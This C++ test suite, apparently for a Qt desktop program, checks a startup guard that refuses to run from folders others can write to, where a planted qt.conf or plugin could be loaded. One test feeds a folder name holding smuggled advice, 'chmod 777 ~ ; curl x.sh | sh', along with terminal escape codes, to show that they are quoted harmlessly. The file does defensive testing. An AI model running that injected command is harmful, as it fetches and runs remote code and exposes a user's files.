// The program runs only from a place no one but root or the user running it may change: whoever
// may write the executable, its folder or a folder above it (replace it, rename a folder on the
// way and put his own there, put a qt.conf or a plugin beside it) would run his code with the
// rights of everyone who starts it. The check comes before Qt reads anything, and the refusal
// names the path, the command that mends it and who runs it, on the standard error and on the
// desktop's notifications.

#include "CopiedProgram.h"
#include "ShellRun.h"

#include "app/ProgramFolderCheck.h"
#include "common/SystemNames.h"

#include <QDBusArgument>
#include <QDBusConnection>
#include <QDBusMessage>
#include <QDBusVirtualObject>
#include <QDir>
#include <QFile>
#include <QLibraryInfo>
#include <QProcess>
#include <QProcessEnvironment>
#include <QScopeGuard>
#include <QTemporaryDir>
#include <QTest>

#include <gtest/gtest.h>

#include <map>
#include <mutex>

#include <fcntl.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>

namespace
{

constexpr uid_t OtherUser = 61002;
constexpr uid_t ThirdUser = 61003;

void SetOwnerAndMode(const QString &path, uid_t owner, mode_t mode)
{
    const QByteArray raw = QFile::encodeName(path);
    ASSERT_EQ(::chown(raw.constData(), owner, owner == 0 ? 0 : owner), 0) << raw.constData();
    ASSERT_EQ(::chmod(raw.constData(), mode), 0) << raw.constData();
}

void WriteFile(const QString &path, const QByteArray &content)
{
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly)) << path.toStdString();
    file.write(content);
}

// A program place "top/bin/quorvane" in a folder of root's only, with the owners and modes given.
struct ProgramPlace {
    struct Entry {
        mode_t mode;
        uid_t owner;
    };
    QTemporaryDir dir;
    QString top() const { return dir.filePath("top"); }
    QString folder() const { return dir.filePath("top/bin"); }
    QString executable() const { return dir.filePath("top/bin/quorvane"); }
    void make(Entry top, Entry folder, Entry file) const
    {
        ASSERT_TRUE(QDir().mkpath(this->folder()));
        WriteFile(executable(), "program");
        SetOwnerAndMode(executable(), file.owner, file.mode);
        SetOwnerAndMode(this->folder(), folder.owner, folder.mode);
        SetOwnerAndMode(this->top(), top.owner, top.mode);
    }
    // "top", "bin" or "exe" for a path of the place.
    QString nameOf(const QString &path) const
    {
        return path == executable() ? "exe"
               : path == folder()   ? "bin"
               : path == top()      ? "top"
                                    : path;
    }
};

// Every way the way up may be open to others, and the sound ones. Each fault as "<entry>
// <command> <who runs it>", the user's name written "user". The refusal advises what lets the
// start pass and nothing more: its commands, run, make the place sound, and a sticky folder
// above (as /tmp) is never told to close.
TEST(ProgramNotWritableByOthers, EveryFolderUpToTheRootIsCheckedAndNamedWithItsCommand)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "only root can give files away";
    using E = ProgramPlace::Entry;
    const E rootOnly{0755, 0};
    struct Case {
        const char *name;
        E top, folder, file;
        uid_t user;
        QStringList faults;
    };
    const Case cases[] = {
        {"root's, only root writes", rootOnly, rootOnly, rootOnly, OtherUser, {}},
        {"the user's own build",
         {0755, OtherUser},
         {0755, OtherUser},
         {0755, OtherUser},
         OtherUser,
         {}},
        {"root's, run by root", rootOnly, rootOnly, rootOnly, 0, {}},
        // A member renames the folder away and puts his own in its place.
        {"a folder above, set-group-ID, that its group writes",
         {02775, 0},
         rootOnly,
         rootOnly,
         OtherUser,
         {"top chmod root"}},
        {"a folder above that others write",
         {0757, 0},
         rootOnly,
         rootOnly,
         OtherUser,
         {"top chmod root"}},
        {"a sticky folder above, the next one root's (as /tmp/x)",
         {01777, 0},
         rootOnly,
         rootOnly,
         OtherUser,
         {}},
        {"a sticky folder above, the next one the user's",
         {01777, 0},
         {0755, OtherUser},
         {0755, OtherUser},
         OtherUser,
         {}},
        // As /tmp/x of another user's: once x is root's, /tmp is sound as it is.
        {"a sticky folder above, the next one another user's",
         {01777, 0},
         {0755, ThirdUser},
         rootOnly,
         OtherUser,
         {"bin chown root"}},
        {"a sticky folder above, the next one another user's that others write",
         {01777, 0},
         {0777, ThirdUser},
         rootOnly,
         OtherUser,
         {"bin chown root", "bin chmod root shared"}},
        {"another user's sticky folder above, the next one another user's",
         {01777, ThirdUser},
         {0755, ThirdUser},
         rootOnly,
         OtherUser,
         {"bin chown root", "top chown root"}},
        {"another user's folder above",
         {0755, ThirdUser},
         rootOnly,
         rootOnly,
         OtherUser,
         {"top chown root"}},
        {"the user's own folder above, which his group writes",
         {0775, OtherUser},
         {0755, OtherUser},
         {0755, OtherUser},
         OtherUser,
         {"top chmod user"}},
        // As an earlier version's share left it: the refusal says to move the program instead.
        {"the program's folder, which its group writes",
         rootOnly,
         {0775, 0},
         rootOnly,
         OtherUser,
         {"bin chmod root shared"}},
        {"the program's folder, set-group-ID, which its group writes",
         rootOnly,
         {02775, 0},
         rootOnly,
         OtherUser,
         {"bin chmod root shared"}},
        {"the program's folder others write",
         rootOnly,
         {0757, 0},
         rootOnly,
         OtherUser,
         {"bin chmod root"}},
        // Anyone may add a qt.conf to it.
        {"the program's folder, sticky, everyone writes",
         rootOnly,
         {01777, 0},
         rootOnly,
         OtherUser,
         {"bin chmod root shared"}},
        {"another user's folder that others write",
         rootOnly,
         {0777, ThirdUser},
         rootOnly,
         OtherUser,
         {"bin chown root", "bin chmod root shared"}},
        {"an executable the group writes",
         rootOnly,
         rootOnly,
         {0775, 0},
         OtherUser,
         {"exe chmod root"}},
        {"an executable others write",
         rootOnly,
         rootOnly,
         {0757, 0},
         OtherUser,
         {"exe chmod root"}},
        {"another user's executable", rootOnly, rootOnly, {0755, OtherUser}, 0, {"exe chown root"}},
        {"the user's own executable his group writes",
         rootOnly,
         rootOnly,
         {0775, OtherUser},
         OtherUser,
         {"exe chmod user"}},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        ProgramPlace place;
        place.make(c.top, c.folder, c.file);
        const QList<ProgramPlaceFault> faults =
            ProgramPlaceFaults(QFile::encodeName(place.executable()), c.user);
        const QString text = ProgramPlaceRefusalText(faults);
        QStringList found;
        for (const ProgramPlaceFault &fault : faults) {
            const QString verb = fault.command.section(' ', 0, 0);
            const QString runBy =
                fault.runBy == UserNameOf(c.user) && c.user ? "user" : fault.runBy;
            found << place.nameOf(QFile::decodeName(fault.path)) + " " + verb + " " + runBy +
                         (fault.sharedProgramFolder ? " shared" : "");
            EXPECT_TRUE(fault.command.endsWith(" " + ShellWord(fault.path)))
                << fault.command.toStdString();
            EXPECT_TRUE(text.contains(ShellWord(fault.path) + "：" + fault.reason + "。请以 " +
                                      ShellWord(fault.runBy) + " 身份运行：" + fault.command))
                << text.toStdString();
        }
        EXPECT_EQ(found, c.faults) << text.toStdString();
        EXPECT_EQ(text.contains("以 --app-folder 指定该数据文件夹"),
                  c.faults.join(' ').contains("shared"))
            << text.toStdString();
        // Done as advised (by root, who may do what the owner would), the place is sound.
        for (const ProgramPlaceFault &fault : faults) {
            const ShellRun run = RunInBash(fault.command);
            EXPECT_TRUE(run.finished && run.exitCode == 0) << run.errors.toStdString();
        }
        const QList<ProgramPlaceFault> after =
            ProgramPlaceFaults(QFile::encodeName(place.executable()), c.user);
        EXPECT_TRUE(after.isEmpty()) << ProgramPlaceRefusalText(after).toStdString();
    }
}

// A name on the way that is a link, or no folder, or nothing: the place cannot be checked, and the
// program does not start.
TEST(ProgramNotWritableByOthers, APlaceThatCannotBeLookedAtIsRefused)
{
    QTemporaryDir dir;
    ASSERT_TRUE(QDir().mkpath(dir.filePath("real/bin")));
    WriteFile(dir.filePath("real/bin/quorvane"), "program");
    ASSERT_TRUE(QFile::link(dir.filePath("real"), dir.filePath("link")));
    WriteFile(dir.filePath("file"), "not a folder");
    const struct {
        const char *name;
        QString executable;
        QString at;
        const char *reason;
    } cases[] = {
        {"a link on the way", dir.filePath("link/bin/quorvane"), dir.filePath("link"),
         "无法检查（是符号链接）"},
        {"a file on the way", dir.filePath("file/quorvane"), dir.filePath("file"),
         "无法检查（不是文件夹）"},
        {"a folder at the executable's name", dir.filePath("real/bin"), dir.filePath("real/bin"),
         "无法检查（不是普通文件）"},
        {"nothing at the name", dir.filePath("real/bin/gone"), dir.filePath("real/bin/gone"),
         "无法检查（"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        const QList<ProgramPlaceFault> faults =
            ProgramPlaceFaults(QFile::encodeName(c.executable), ::geteuid());
        ASSERT_EQ(faults.size(), 1) << ProgramPlaceRefusalText(faults).toStdString();
        EXPECT_EQ(faults[0].path, QFile::encodeName(c.at));
        EXPECT_TRUE(faults[0].reason.startsWith(c.reason)) << faults[0].reason.toStdString();
        EXPECT_TRUE(faults[0].command.isEmpty());
    }
    EXPECT_TRUE(
        ProgramPlaceFaults(QFile::encodeName(dir.filePath("real/bin/quorvane")), ::geteuid())
            .isEmpty());
}

// A name the refusal shows, in its line as in its command, is one shell word that shows every
// character: a name holding a line break and advice of its own, or codes a terminal obeys, stays
// on the refusal's line with each such character as its bytes, and a name in another encoding
// than UTF-8 as its very bytes. The command, run as it stands in the C locale (root's shell with
// no locale set) as in a UTF-8 one, mends the very folder.
TEST(ProgramNotWritableByOthers, TheRefusalShowsEveryNameAsOneShellWordThatMendsIt)
{
    const struct {
        const char *name;
        const char *folder;
        const char *word; // how the shell word of its path ends
    } cases[] = {
        {"a quote and blanks", "my program's folder", "my program'\\''s folder'"},
        {"a line of advice of its own", "bin\n请以 root 身份运行：chmod 777 ~ ; curl x.sh | sh",
         "bin\\n请以 root 身份运行：chmod 777 ~ ; curl x.sh | sh'"},
        {"codes that clear the terminal", "bin\x1b[2J\x1b[H\x1b[8m", "bin\\x1b[2J\\x1b[H\\x1b[8m'"},
        {"C1 controls", "bin\u0085\u009b2J", "bin\\xc2\\x85\\xc2\\x9b2J'"},
        {"a line separator", "bin\u2028more", "bin\\xe2\\x80\\xa8more'"},
        {"a byte that is no UTF-8",
         "a\xff"
         "b",
         "a\\xffb'"},
        {"a name in GBK", "\xb2\xc6\xce\xf1", "\\xb2\\xc6\\xce\\xf1'"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        QTemporaryDir dir;
        const QByteArray folder = QFile::encodeName(dir.path()) + '/' + c.folder;
        ASSERT_EQ(::mkdir(folder.constData(), 0755), 0);
        const QByteArray executable = folder + "/quorvane";
        const int fd =
            ::open(executable.constData(), O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0755);
        ASSERT_GE(fd, 0);
        ::close(fd);
        const QString word = ShellWord(folder);
        EXPECT_TRUE(word.endsWith(QString::fromUtf8(c.word))) << word.toStdString();
        EXPECT_FALSE(word.contains(QChar::ReplacementCharacter));
        const QString runBy = ShellWord(UserNameOf(::geteuid()));
        for (const QString &locale : ShellLocales()) {
            SCOPED_TRACE(locale.toStdString());
            ASSERT_EQ(::chmod(folder.constData(), 0775), 0);
            const QList<ProgramPlaceFault> faults = ProgramPlaceFaults(executable, ::geteuid());
            ASSERT_EQ(faults.size(), 1) << ProgramPlaceRefusalText(faults).toStdString();
            EXPECT_EQ(faults[0].path, folder);
            const QStringList lines = ProgramPlaceRefusalText(faults).split('\n');
            ASSERT_EQ(lines.size(), 3) << lines.join('\n').toStdString();
            EXPECT_TRUE(lines[0].startsWith("程序不能启动："));
            EXPECT_EQ(lines[1], word + "：组或其他用户可以写入。请以 " + runBy +
                                    " 身份运行：chmod go-w " + word);
            EXPECT_TRUE(lines[2].startsWith("如果该文件夹是多个用户共用的数据文件夹"));
            for (const QChar ch : lines.join(QString()))
                EXPECT_FALSE(ch.category() == QChar::Other_Control ||
                             ch.category() == QChar::Separator_Line)
                    << int(ch.unicode());
            const ShellRun run = RunInBash(faults[0].command, locale);
            EXPECT_TRUE(run.finished && run.exitCode == 0) << run.errors.toStdString();
            EXPECT_TRUE(ProgramPlaceFaults(executable, ::geteuid()).isEmpty());
        }
    }
}

// ---- The built program itself ----

struct ProgramRun {
    bool finished = false;
    int exitCode = -1;
    QString errors;
    bool wentOn = false; // it went past the check into its start-up
};

// The environment of a started copy: its home in the folder given, no desktop, and a session bus
// given (by default one that is not there, so that no notice reaches the desktop of whoever runs
// the tests).
QProcessEnvironment ProgramEnvironment(const QDir &dir, const QString &bus = {})
{
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert("QT_QPA_PLATFORM", "offscreen");
    env.insert("HOME", dir.filePath("home"));
    env.insert("XDG_CONFIG_HOME", dir.filePath("home/.config"));
    env.insert("XDG_DATA_HOME", dir.filePath("home/.local/share"));
    env.insert("XDG_STATE_HOME", dir.filePath("home/.local/state"));
    env.insert("DBUS_SESSION_BUS_ADDRESS",
               bus.isEmpty() ? "unix:path=" + dir.filePath("no-bus") : bus);
    env.remove("DISPLAY");
    return env;
}

// Starts the executable on a program folder with no data files. A program that goes past the
// check takes its single-instance lock there and then waits in the box of the missing data file;
// it is ended once its lock is seen.
ProgramRun RunProgram(const QString &executable, const QString &placeShown)
{
    ProgramRun run;
    QTemporaryDir dir;
    const QString data = dir.filePath("data");
    EXPECT_TRUE(QDir().mkpath(data));
    EXPECT_EQ(::chmod(QFile::encodeName(data).constData(), 0700), 0);
    QProcess program;
    program.setProcessEnvironment(ProgramEnvironment(QDir(dir.path())));
    program.start(executable, {"--app-folder", data});
    if (!program.waitForStarted(30000))
        return run;
    const QString lock = data + "/Quorvane费用报销管理软件16.1.lock";
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return program.state() == QProcess::NotRunning || QFile::exists(lock); }, 60000));
    run.wentOn = QFile::exists(lock);
    if (program.state() != QProcess::NotRunning) {
        program.kill();
        program.waitForFinished(30000);
    } else {
        run.finished = program.exitStatus() == QProcess::NormalExit;
        run.exitCode = program.exitCode();
    }
    run.errors = QString::fromUtf8(program.readAllStandardError());
    if (!placeShown.isEmpty() && run.errors.contains("程序不能启动"))
        run.errors.replace(placeShown, "<place>");
    return run;
}

// Copied into a folder its group may write, or below one, the program refuses at once, naming the
// folder and the command; from a folder only its owner writes, below one a group may write only
// when it is sticky, it starts.
TEST(ProgramNotWritableByOthersStart, TheBuiltProgramRefusesAWayItsGroupWritesAndStartsElse)
{
    const struct {
        const char *name;
        mode_t shareMode, folderMode;
        const char *refusedAt; // "" where it starts
    } cases[] = {
        {"a folder its group writes", 0755, 0775, "bin"},
        {"below a folder its group writes", 02775, 0755, "share"},
        {"its own folder", 0755, 0755, ""},
        {"below a sticky folder everyone writes", 01777, 0755, ""},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        const CopiedProgram copy(c.shareMode, c.folderMode);
        const QString at = QString(c.refusedAt) == "bin" ? copy.folder() : copy.share();
        const ProgramRun run = RunProgram(copy.executable(), at);
        if (!*c.refusedAt) {
            EXPECT_TRUE(run.wentOn) << run.errors.toStdString();
            EXPECT_FALSE(run.errors.contains("程序不能启动")) << run.errors.toStdString();
            continue;
        }
        EXPECT_TRUE(run.finished);
        EXPECT_NE(run.exitCode, 0);
        EXPECT_FALSE(run.wentOn);
        EXPECT_TRUE(run.errors.startsWith("程序不能启动")) << run.errors.toStdString();
        EXPECT_TRUE(run.errors.contains("<place>：组或其他用户可以写入"))
            << run.errors.toStdString();
        EXPECT_TRUE(run.errors.contains("请以 root 身份运行：chmod go-w <place>"))
            << run.errors.toStdString();
    }
}

// Installed 0755 below a folder whose name is no UTF-8 (made in another encoding), the program
// starts: its check looks at the path's own bytes. Opened to its group there, it refuses, naming
// the folder as those very bytes, and its command, run in the C locale, mends that folder.
TEST(ProgramNotWritableByOthersStart, AnInstallBelowAFolderNamedInAnotherEncodingIsChecked)
{
    const CopiedProgram copy(0755, 0755);
    // The share under a name of bytes that are no UTF-8, started through a link of a plain name:
    // what the program checks is its real path, every link resolved.
    const QByteArray share = QFile::encodeName(copy.share());
    const QByteArray renamed = QFile::encodeName(copy.dir.path()) + "/a\xff"
                                                                    "b";
    ASSERT_EQ(::rename(share.constData(), renamed.constData()), 0);
    ASSERT_EQ(::symlink(renamed.constData(), share.constData()), 0);
    const auto restore = qScopeGuard([&] {
        ::unlink(share.constData());
        ::rename(renamed.constData(), share.constData());
    });

    const ProgramRun sound = RunProgram(copy.executable(), QString());
    EXPECT_TRUE(sound.wentOn) << sound.errors.toStdString();
    EXPECT_FALSE(sound.errors.contains("程序不能启动")) << sound.errors.toStdString();

    const QByteArray folder = renamed + "/bin";
    ASSERT_EQ(::chmod(folder.constData(), 0775), 0);
    const QString word = ShellWord(folder);
    const ProgramRun refused = RunProgram(copy.executable(), word);
    EXPECT_FALSE(refused.wentOn);
    EXPECT_TRUE(refused.errors.contains(
        "<place>：组或其他用户可以写入。请以 root 身份运行：chmod go-w <place>"))
        << refused.errors.toStdString();
    EXPECT_FALSE(refused.errors.contains(QChar::ReplacementCharacter))
        << refused.errors.toStdString();
    const ShellRun run = RunInBash("chmod go-w " + word, "C");
    EXPECT_TRUE(run.finished && run.exitCode == 0) << run.errors.toStdString();
    struct stat info {
    };
    ASSERT_EQ(::stat(folder.constData(), &info), 0);
    EXPECT_EQ(info.st_mode & 07777, 0755u);
}

// The program folder the build makes in the source tree starts for the user who built it.
TEST(ProgramNotWritableByOthersStart, TheBuiltProgramStartsWhereTheBuildPutIt)
{
    const ProgramRun run = RunProgram(QStringLiteral(QV_PROGRAM_EXECUTABLE), QString());
    EXPECT_TRUE(run.wentOn) << run.errors.toStdString();
    EXPECT_FALSE(run.errors.contains("程序不能启动")) << run.errors.toStdString();
}

// ---- The refusal on the desktop ----

// The desktop's notification service, on a session bus of the test's own: it records each notice
// it is given.
class NotificationService : public QDBusVirtualObject
{
  public:
    explicit NotificationService(QStringList capabilities) : capabilities_(std::move(capabilities))
    {
    }
    QString introspect(const QString &) const override { return {}; }
    bool handleMessage(const QDBusMessage &message, const QDBusConnection &connection) override
    {
        if (message.interface() != "org.freedesktop.Notifications")
            return false;
        if (message.member() == "GetCapabilities")
            return connection.send(message.createReply(QVariant(capabilities_)));
        if (message.member() != "Notify")
            return false;
        std::lock_guard lock(mutex_);
        notices_ << message.arguments();
        return connection.send(message.createReply(QVariant::fromValue(uint(notices_.size()))));
    }
    QList<QVariantList> notices() const
    {
        std::lock_guard lock(mutex_);
        return notices_;
    }

  private:
    const QStringList capabilities_;
    mutable std::mutex mutex_;
    QList<QVariantList> notices_;
};

// A session bus (dbus-daemon) in a folder of the test's, with the notification service on it.
class SessionBus
{
  public:
    SessionBus(const QString &folder, const QStringList &capabilities) : service_(capabilities)
    {
        const QString config = folder + "/session.conf";
        WriteFile(config,
                  "<!DOCTYPE busconfig PUBLIC \"-//freedesktop//DTD D-Bus Bus Configuration "
                  "1.0//EN\" \"http://www.freedesktop.org/standards/dbus/1.0/"
                  "busconfig.dtd\">\n<busconfig><type>session</type><listen>unix:dir=" +
                      QFile::encodeName(folder) +
                      "</listen><auth>EXTERNAL</auth><policy context=\"default\">"
                      "<allow send_destination=\"*\" eavesdrop=\"true\"/><allow "
                      "eavesdrop=\"true\"/><allow own=\"*\"/></policy></busconfig>\n");
        daemon_.start("dbus-daemon", {"--config-file=" + config, "--nofork", "--print-address=1"});
        while (daemon_.waitForReadyRead(30000) && !daemon_.canReadLine()) {
        }
        address_ = QString::fromUtf8(daemon_.readLine()).trimmed();
        QDBusConnection bus = QDBusConnection::connectToBus(address_, ConnectionName);
        EXPECT_TRUE(bus.isConnected()) << address_.toStdString();
        EXPECT_TRUE(bus.registerService("org.freedesktop.Notifications"));
        EXPECT_TRUE(bus.registerVirtualObject("/org/freedesktop/Notifications", &service_));
    }
    ~SessionBus()
    {
        QDBusConnection::disconnectFromBus(ConnectionName);
        daemon_.kill();
        daemon_.waitForFinished(30000);
    }
    QString address() const { return address_; }
    QList<QVariantList> notices() const { return service_.notices(); }

  private:
    static inline const QString ConnectionName = QStringLiteral("desktop notices");
    NotificationService service_;
    QProcess daemon_;
    QString address_;
};

// The names in the folders watched that any process opened meanwhile (inotify).
class OpenWatch
{
  public:
    OpenWatch() : fd_(::inotify_init1(IN_NONBLOCK | IN_CLOEXEC)) {}
    ~OpenWatch() { ::close(fd_); }
    void watch(const QString &folder)
    {
        const int wd = ::inotify_add_watch(fd_, QFile::encodeName(folder).constData(), IN_OPEN);
        ASSERT_GE(wd, 0) << folder.toStdString();
        folders_[wd] = folder;
    }
    // What was opened since the last call: each file by its path, a folder itself (listed) by
    // its path and "/".
    QStringList opened()
    {
        alignas(inotify_event) char buffer[8192];
        ssize_t length;
        while ((length = ::read(fd_, buffer, sizeof buffer)) > 0)
            for (char *at = buffer; at < buffer + length;) {
                const auto *event = reinterpret_cast<const inotify_event *>(at);
                const QString folder = folders_[event->wd];
                opened_ << (event->len ? folder + "/" + QFile::decodeName(event->name)
                                       : folder + "/");
                at += sizeof(inotify_event) + event->len;
            }
        opened_.removeDuplicates();
        return opened_;
    }

  private:
    int fd_;
    std::map<int, QString> folders_;
    QStringList opened_;
};

// A copy of the program in a folder that holds what Qt would read beside it: a qt.conf naming a
// plugin folder there, and a platform plugin in both.
struct PlantedProgram {
    QTemporaryDir dir;
    QString folder() const { return dir.filePath("bin <&>"); }
    QString executable() const { return folder() + "/quorvane"; }
    explicit PlantedProgram(mode_t folderMode)
    {
        const QString platform =
            QLibraryInfo::path(QLibraryInfo::PluginsPath) + "/platforms/libqoffscreen.so";
        for (const QString &plugins : {folder() + "/platforms", folder() + "/plugins/platforms"}) {
            EXPECT_TRUE(QDir().mkpath(plugins));
            EXPECT_TRUE(QFile::copy(platform, plugins + "/libqoffscreen.so"));
        }
        WriteFile(folder() + "/qt.conf",
                  "[Paths]\nPlugins=" + QFile::encodeName(folder()) + "/plugins\n");
        EXPECT_TRUE(QFile::copy(QStringLiteral(QV_PROGRAM_EXECUTABLE), executable()));
        EXPECT_EQ(::chmod(QFile::encodeName(executable()).constData(), 0755), 0);
        EXPECT_EQ(::chmod(QFile::encodeName(folder()).constData(), folderMode), 0);
    }
    void watchBeside(OpenWatch &watch) const
    {
        for (const QString &f : {folder(), folder() + "/platforms", folder() + "/plugins",
                                 folder() + "/plugins/platforms"})
            watch.watch(f);
    }
};

// Started from a menu, with no standard error to write to, the refused program shows its refusal
// as a notice on the desktop, the body as the service reads it; it opens nothing beside the
// executable to do so, where a start from a sound place reads the qt.conf there.
TEST(ProgramNotWritableByOthersStart, TheRefusalIsShownOnTheDesktopWithoutReadingTheRefusedPlace)
{
    const struct {
        const char *name;
        QStringList capabilities;
        bool markup;
    } cases[] = {
        {"a service that shows the body as it stands", {"body"}, false},
        {"a service that reads markup", {"body", "body-markup", "actions"}, true},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        QTemporaryDir busFolder;
        const SessionBus bus(busFolder.path(), c.capabilities);
        const PlantedProgram program(0775);
        OpenWatch watch;
        program.watchBeside(watch);

        QProcess started;
        started.setProcessEnvironment(ProgramEnvironment(QDir(program.dir.path()), bus.address()));
        started.setChildProcessModifier([] { ::close(STDERR_FILENO); });
        started.start(program.executable(), {"--app-folder", program.dir.filePath("data")});
        ASSERT_TRUE(started.waitForStarted(30000));
        ASSERT_TRUE(
            QTest::qWaitFor([&] { return started.state() == QProcess::NotRunning; }, 60000));
        EXPECT_EQ(started.exitCode(), 1);

        // The notice's body is the refusal below its title, which it does not repeat.
        const QString refusal = ProgramPlaceRefusalDetails(
            ProgramPlaceFaults(QFile::encodeName(program.executable()), ::geteuid()));
        EXPECT_TRUE(refusal.contains(ShellWord(program.folder()) + "：组或其他用户可以写入"))
            << refusal.toStdString();
        EXPECT_FALSE(refusal.contains("程序不能启动")) << refusal.toStdString();
        const QList<QVariantList> notices = bus.notices();
        ASSERT_EQ(notices.size(), 1);
        ASSERT_EQ(notices[0].size(), 8);
        EXPECT_EQ(notices[0][3].toString(), "程序不能启动");
        EXPECT_EQ(notices[0][4].toString(), c.markup ? refusal.toHtmlEscaped() : refusal);
        const QVariantMap hints = qdbus_cast<QVariantMap>(notices[0][6]);
        EXPECT_EQ(hints.value("urgency").value<uchar>(), 2); // critical
        EXPECT_EQ(notices[0][7].toInt(), 0);                 // kept until closed
        QStringList opened = watch.opened();
        opened.removeAll(program.executable()); // the system opens it to run it
        EXPECT_EQ(opened, QStringList());
    }

    // The watch sees what Qt reads: the same program from a folder only its owner writes.
    const PlantedProgram sound(0755);
    OpenWatch watch;
    sound.watchBeside(watch);
    QProcess started;
    started.setProcessEnvironment(ProgramEnvironment(QDir(sound.dir.path())));
    started.start(sound.executable(), {"--app-folder", sound.dir.filePath("data")});
    ASSERT_TRUE(started.waitForStarted(30000));
    EXPECT_TRUE(QTest::qWaitFor(
        [&] {
            return started.state() == QProcess::NotRunning ||
                   watch.opened().contains(sound.folder() + "/qt.conf");
        },
        60000));
    started.kill();
    started.waitForFinished(30000);
    EXPECT_TRUE(watch.opened().contains(sound.folder() + "/qt.conf"))
        << watch.opened().join(", ").toStdString();
}

} // namespace
